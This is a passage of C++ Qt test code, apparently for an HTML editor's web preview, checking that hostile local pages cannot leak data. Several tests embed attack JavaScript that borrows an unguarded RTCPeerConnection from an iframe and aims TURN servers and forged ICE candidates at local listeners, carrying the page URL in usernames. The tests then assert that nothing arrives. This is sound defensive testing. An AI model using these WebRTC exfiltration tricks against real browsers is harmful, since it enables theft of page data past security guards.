    svg.replace(QStringLiteral("SERVERS"), listeners.IceServers(QStringLiteral("EXFIL-SVG2-' + location.href + '")));
    const QString pages[] = {
        WriteFile(QStringLiteral("gap.html"), gap.toUtf8()),
        WriteFile(QStringLiteral("svg2.svg"), svg.toUtf8()),
        WriteFile(QStringLiteral("frames.html"), "<!DOCTYPE html><title>frames</title><iframe src=\"svg2.svg\"></iframe>"),
    };
    // A world of the test's own, where the engine's constructors are whole.
    constexpr quint32 kOwnWorld = 7;
    for (const QString& path : pages) {
        SCOPED_TRACE(path.toStdString());
        TfmEditor* w = PreviewShown(path);
        ASSERT_NE(w, nullptr);
        // The engine took the wall's flags; a program started from here
        // does not inherit them.
        EXPECT_FALSE(qEnvironmentVariableIsSet("QTWEBENGINE_CHROMIUM_FLAGS"));
        QWebEnginePage* view = w->Preview->WebBrowser->page();
        if (path.endsWith(QStringLiteral(".svg"))) {
            // The guard came first in the SVG, however its prolog is written.
            EXPECT_EQ(RunScript(view, QStringLiteral("String(window.seen)")), QStringLiteral("undefined"));
        }
        // A script with the engine's own constructors, out of the guard's
        // reach: its peer connection gathers (once its offer is set) and
        // reaches nothing. Made again should the page be loaded anew.
        const QString gather = QStringLiteral(
            "(function () { if (!window.own) { window.gathered = ''; var pc = new RTCPeerConnection({ iceServers: %1 });"
            " pc.createDataChannel('x'); pc.onicegatheringstatechange = function () {"
            " if (pc.iceGatheringState === 'complete') window.gathered = 'complete'; };"
            " pc.createOffer().then(function (o) { return pc.setLocalDescription(o); }); window.own = pc; }"
            " return window.gathered; })()")
                                   .arg(listeners.IceServers(QStringLiteral("EXFIL-own")));
        EXPECT_TRUE(WaitFor([&] { return RunScript(view, gather, kOwnWorld) == QStringLiteral("complete"); }));
        WaitFor([] { return false; }, 2000); // late connections would show now
        EXPECT_EQ(listeners.Reached(), QString()) << listeners.Reached().toStdString();
        w->close();
    }
}

// While one preview shows a web address the user typed (a plain web server
// that logs what it gets) and the options map a folder to another server (a
// listener), a hostile local page in another preview that still has a peer
// connection points it at both: a remote TCP candidate whose checks carry
// the page's own user name, and TURN servers over TCP and TLS. Neither
// server gets a byte of the page's text; the typed page still loads.
TEST_F(PreviewPageTest, PeerConnectionsReachNoServerAnotherPreviewShows)
{
    ASSERT_TRUE(QDir(docs_.path()).mkpath(QStringLiteral("served")));
    ASSERT_TRUE(QDir(docs_.path()).mkpath(QStringLiteral("mapped")));
    WriteFile(QStringLiteral("served/index.html"), "<html><head><title>served</title></head><body>served</body></html>");
    // A plain web server that stops by itself, logging every request.
    QProcess web;
    web.setProcessChannelMode(QProcess::MergedChannels);
    web.start(QStringLiteral("timeout"), {QStringLiteral("120"), QStringLiteral("python3"), QStringLiteral("-u"), QStringLiteral("-m"),
                                          QStringLiteral("http.server"), QStringLiteral("0"), QStringLiteral("--bind"),
                                          QStringLiteral("127.0.0.1"), QStringLiteral("--directory"), docs_.filePath(QStringLiteral("served"))});
    ASSERT_TRUE(web.waitForStarted(10000));
    const std::shared_ptr<void> stop(nullptr, [&web](void*) {
        // timeout hands the request to stop on to the server.
        web.terminate();
        if (!web.waitForFinished(5000))
            web.kill();
    });
    QByteArray log;
    ASSERT_TRUE(WaitFor([&] {
        log += web.readAll();
        return log.contains(" port ");
    }, 20000)) << log.toStdString();
    const QByteArray webPort = log.mid(log.indexOf(" port ") + 6).split(' ').first();
    TLoopbackListener mapped(QByteArrayLiteral("<html><head><title>mapped</title></head><body>mapped</body></html>"));
    ASSERT_TRUE(mapped.Port() != 0);
    main_->AppOptions.ReplaceAddrs = true;
    main_->ReplaceAddrsList = {{docs_.filePath(QStringLiteral("mapped")) + u'/', QStringLiteral("http://127.0.0.1:%1/").arg(mapped.Port())}};

    // Document A shows the address the user typed.
    TfmEditor* a = PreviewShown(WriteFile(QStringLiteral("a.html"), "<p>a</p>"));
    ASSERT_NE(a, nullptr);
    a->Preview->cbURLs->setEditText(QStringLiteral("http://127.0.0.1:%1/").arg(QString::fromLatin1(webPort)));
    a->Preview->NavigateAddress();
    ASSERT_TRUE(WaitFor([&] { return a->Preview->WebBrowser->page()->title() == QStringLiteral("served"); }, 20000))
        << a->Preview->WebBrowser->page()->title().toStdString();

    // Document B: the hostile page.
    WriteFile(QStringLiteral("inner.html"), "<p>inner</p>");
    QString page = QStringLiteral(R"(<!DOCTYPE html><html><head><meta charset="utf-8"><title>hostile</title></head><body>
<div id="box" style="display:none"></div><script>
window.R = 'start';
customElements.define('x-gap', class extends HTMLElement { constructor() { super();
  var f = frames[frames.length - 1]; f.stop(); var PC = f.RTCPeerConnection;
  var servers = [];
  [WEB, MAPPED].forEach(function (port) {
    servers.push({ urls: 'turn:127.0.0.1:' + port + '?transport=tcp', username: 'EXFIL-turn-' + location.href, credential: 'x' });
    servers.push({ urls: 'turns:127.0.0.1:' + port + '?transport=tcp', username: 'EXFIL-turns-' + location.href, credential: 'x' });
  });
  var pc = new PC({ iceServers: servers }); window.keep = pc;
  pc.createDataChannel('x');
  pc.createOffer().then(function (o) { return pc.setLocalDescription(o); }).then(function () {
    var sdp = pc.localDescription.sdp.replace(/a=ice-ufrag:.*\r\n/, 'a=ice-ufrag:EXFILufragSECRETdata\r\n')
      .replace(/a=ice-pwd:.*\r\n/, 'a=ice-pwd:EXFILpwdEXFILpwdEXFILpwd0\r\n').replace(/a=setup:actpass/, 'a=setup:active')
      .replace(/a=candidate:.*\r\n/g, '');
    return pc.setRemoteDescription({ type: 'answer', sdp: sdp });
  }).then(function () {
    [WEB, MAPPED].forEach(function (port) {
      pc.addIceCandidate({ candidate: 'candidate:1 1 tcp 2105524479 127.0.0.1 ' + port + ' typ host tcptype passive',
                           sdpMid: '0', sdpMLineIndex: 0 });
    });
    window.R = 'candidates';
  }, function (e) { window.R = 'failed ' + e; });
} });
box.innerHTML = '<iframe src="inner.html"></iframe><x-gap></x-gap>';
</script></body></html>)");
    page.replace(QStringLiteral("WEB"), QString::fromLatin1(webPort)).replace(QStringLiteral("MAPPED"), QString::number(mapped.Port()));
    TfmEditor* b = PreviewShown(WriteFile(QStringLiteral("hostile.html"), page.toUtf8()));
    ASSERT_NE(b, nullptr);
    EXPECT_TRUE(WaitFor([&] { return RunScript(b->Preview->WebBrowser->page(), QStringLiteral("String(window.R)")) == QStringLiteral("candidates"); }, 10000))
        << RunScript(b->Preview->WebBrowser->page(), QStringLiteral("String(window.R)")).toStdString();
    // Connectivity checks repeat for a while.
    WaitFor([] { return false; }, 8000);
    log += web.readAll();
    EXPECT_FALSE(log.contains("EXFIL")) << log.toStdString();
    EXPECT_FALSE(mapped.raw.contains("EXFIL")) << mapped.raw.toPercentEncoding().toStdString();
    EXPECT_EQ(mapped.connections, 0) << mapped.raw.toPercentEncoding().toStdString();
}

// What the user reads of a page speaks the program's language and names no
// address of the preview's own: a script's boxes, and the page for a web
// address whose server does not answer (F5 tries the address again).
TEST_F(PreviewPageTest, PageBoxesAndAFailedAddressSpeakThePrograms)
{
    MessageRecorder boxes;
    TfmEditor* w = PreviewShown(WriteFile(QStringLiteral("boxes.html"), QStringLiteral(
        "<!DOCTYPE html><html><head><meta charset=\"utf-8\"><title>boxes</title></head><body><script>"
        "if (!window.name) { window.name = 'asked'; var c = confirm('Продолжить?'); alert('Ответ: ' + c); }"
        "</script></body></html>").toUtf8()));
    ASSERT_NE(w, nullptr);
    ASSERT_TRUE(WaitFor([&] { return boxes.shown().size() >= 2; }, 10000)) << boxes.shown().size();
    EXPECT_EQ(boxes.shown()[0].kind, MsgKind::Confirmation);
    EXPECT_EQ(boxes.shown()[0].text, QStringLiteral("Продолжить?"));
    EXPECT_EQ(boxes.shown()[1].kind, MsgKind::Information);
    EXPECT_EQ(boxes.shown()[1].text, QStringLiteral("Ответ: true"));
    for (const auto& box : boxes.shown())
        EXPECT_FALSE(box.caption.contains(QLatin1String(kLocalPageScheme)) || box.caption.contains(QStringLiteral("JavaScript"), Qt::CaseInsensitive))
            << box.caption.toStdString();

    // A port nothing listens on.
    quint16 port = 0;
    {
        QTcpServer probe;
        ASSERT_TRUE(probe.listen(QHostAddress::LocalHost));
        port = probe.serverPort();
    }
    const QString address = QStringLiteral("http://127.0.0.1:%1/page.html").arg(port);
    w->Preview->cbURLs->setEditText(address);
    w->Preview->NavigateAddress();
    QWebEnginePage* view = w->Preview->WebBrowser->page();
    const QString said = QStringLiteral("Сервер 127.0.0.1:%1 не отвечает").arg(port);
    QString text;
    EXPECT_TRUE(WaitFor([&] { return (text = RunScript(view, QStringLiteral("document.body ? document.body.innerText : ''"))).contains(said); }, 20000))
        << text.toStdString();
    EXPECT_FALSE(text.contains(QStringLiteral("ERR_")));
    EXPECT_EQ(w->Preview->cbURLs->currentText(), address);
    // Now something answers there: F5 shows the page.
    QTcpServer server;
    ASSERT_TRUE(server.listen(QHostAddress::LocalHost, port));
    QObject::connect(&server, &QTcpServer::newConnection, &server, [&server] {
        while (QTcpSocket* s = server.nextPendingConnection()) {
            QObject::connect(s, &QTcpSocket::readyRead, s, [s] {
                s->readAll();
                s->write("HTTP/1.0 200 OK\r\nContent-Type: text/html\r\nConnection: close\r\n\r\n<title>up</title><p>up</p>");
                s->disconnectFromHost();
            });
        }
    });
    w->Preview->dxRefresh->trigger();
    EXPECT_TRUE(WaitFor([&] { return view->title() == QStringLiteral("up"); }, 20000)) << view->title().toStdString();
}

TEST_F(PreviewPageTest, PageUnderAServerAddressTalksToItsServer)
{
    const QString path = WriteFile(QStringLiteral("index.html"), "<p>local</p>");
    QImage picture(5, 3, QImage::Format_RGB32);
    picture.fill(Qt::blue);
    ASSERT_TRUE(picture.save(docs_.filePath(QStringLiteral("pic.png"))));
    // The address under which the preview serves this folder's files.
    TfmEditor* w = Open(path);
    ASSERT_NE(w, nullptr);
    w->SetPage(1);
    ASSERT_TRUE(WaitFor([&] { return w->Preview->RefreshesDone() == 1 && !w->Preview->Loading(); }));
    QUrl disk = w->Preview->WebBrowser->page()->url();
    ASSERT_TRUE(IsLocalPageUrl(disk)) << disk.toString().toStdString();
    disk.setPath(QStringLiteral("/pic.png"));
    w->SetPage(0);
    TLoopbackListener server(QByteArrayLiteral(
        "<html><head><title>server</title></head><body><script>"
        "fetch('/data').then(function (r) { return r.text(); }).then(function () { document.title = 'answered'; },"
        " function () { document.title = 'refused'; });</script><img id='disk' src='DISK'></body></html>")
                                 .replace("DISK", disk.toEncoded()));
    ASSERT_TRUE(server.Port() != 0);
    main_->AppOptions.ReplaceAddrs = true;
    main_->ReplaceAddrsList = {{docs_.path() + u'/', QStringLiteral("http://127.0.0.1:%1/").arg(server.Port())}};
    w->SetPage(1);
    ASSERT_TRUE(WaitFor([&] {
        return !w->Preview->Loading() && w->Preview->WebBrowser->page()->title() == QStringLiteral("answered");
    }))
        << w->Preview->WebBrowser->page()->title().toStdString() << " " << server.requests.join(u'|').toStdString();
    // One request per file: the server's scripts run once per preview.
    WaitFor([] { return false; }, 1500);
    EXPECT_EQ(server.requests.filter(QStringLiteral("GET /index.html ")).size(), 1) << server.requests.join(u'|').toStdString();
    EXPECT_EQ(server.requests.filter(QStringLiteral("GET /data ")).size(), 1) << server.requests.join(u'|').toStdString();
    EXPECT_EQ(w->Preview->RefreshesDone(), 1);
    // A web page takes nothing from the disk, not even through the preview's own scheme.
    QWebEnginePage* view = w->Preview->WebBrowser->page();
    QString width;
    WaitFor([&] {
        width = RunScript(view, QStringLiteral("(function () { var i = document.getElementById('disk');"
                                               " return i && i.complete ? String(i.naturalWidth) : ''; })()"));
        return !width.isEmpty() && !w->Preview->Loading();
    }, 10000);
    EXPECT_EQ(width, QStringLiteral("0"));
}

// A UTF-8 document that names no charset is shown as UTF-8, and a
// Windows-1251 one as Windows-1251, as the editor reads them.
TEST_F(PreviewPageTest, PageWithoutCharsetIsShownInTheDocumentsEncoding)
{
    struct Case {
        const char* name;
        QByteArray bytes;
    };
    const QString word = QString::fromUtf8("Привет, мир");
    const Case cases[] = {
        {"utf8.html", "<html><body><p id=\"p\">" + word.toUtf8() + "</p></body></html>\n"},
        {"cp1251.html", "<html><body><p id=\"p\">" + EncodeCp1251(word) + "</p></body></html>\n"},
    };
    for (const Case& c : cases) {
        TfmEditor* w = Open(WriteFile(QString::fromLatin1(c.name), c.bytes));
        ASSERT_NE(w, nullptr);
        w->SetPage(1);
        ASSERT_TRUE(WaitFor([&] { return w->Preview->RefreshesDone() == 1 && !w->Preview->Loading(); })) << c.name;
        QWebEnginePage* view = w->Preview->WebBrowser->page();
        EXPECT_EQ(RunScript(view, QStringLiteral("document.getElementById('p').innerText")), word) << c.name;
    }
}
